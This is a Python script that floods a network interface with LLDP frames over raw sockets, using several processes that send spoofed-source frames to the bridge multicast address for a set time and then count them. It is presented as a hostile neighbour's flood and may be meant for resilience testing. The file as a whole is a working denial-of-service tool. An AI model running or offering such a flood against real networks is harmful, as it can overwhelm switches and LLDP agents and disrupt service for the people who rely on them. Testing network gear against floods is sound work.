#!/usr/bin/python3
"""An LLDP flood from a hostile neighbour, over plain raw sockets: well-formed
LLDP frames (chassis id, port id, TTL, end) to the nearest-bridge group
address, sent back to back by several processes for a while.

Usage: lldp_flood.py <interface> <seconds> <processes>
Prints "lldp_frames=<n>", the frames sent in all.
"""
import multiprocessing
import socket
import struct
import sys
import time


def tlv(kind, value):
    return struct.pack("!H", kind << 9 | len(value)) + value


def frame(source):
    body = (tlv(1, b"\x04" + source) + tlv(2, b"\x07flood") + tlv(3, struct.pack("!H", 120)) + tlv(0, b""))
    return b"\x01\x80\xc2\x00\x00\x0e" + source + b"\x88\xcc" + body


def flood(interface, seconds, index, counts):
    s = socket.socket(socket.AF_PACKET, socket.SOCK_RAW)
    s.bind((interface, 0))
    data = frame(bytes([0x02, 0xF1, 0x00, 0x00, 0x00, index]))
    sent = 0
    end = time.monotonic() + seconds
    while time.monotonic() < end:
        for _ in range(256):
            try:
                s.send(data)
                sent += 1
            except OSError:
                pass
    counts[index] = sent


if __name__ == "__main__":
    interface, seconds, processes = sys.argv[1], float(sys.argv[2]), int(sys.argv[3])
    counts = multiprocessing.Array("q", processes)
    workers = [multiprocessing.Process(target=flood, args=(interface, seconds, k, counts)) for k in range(processes)]
    for w in workers:
        w.start()
    for w in workers:
        w.join()
    print("lldp_frames=%d" % sum(counts), flush=True)
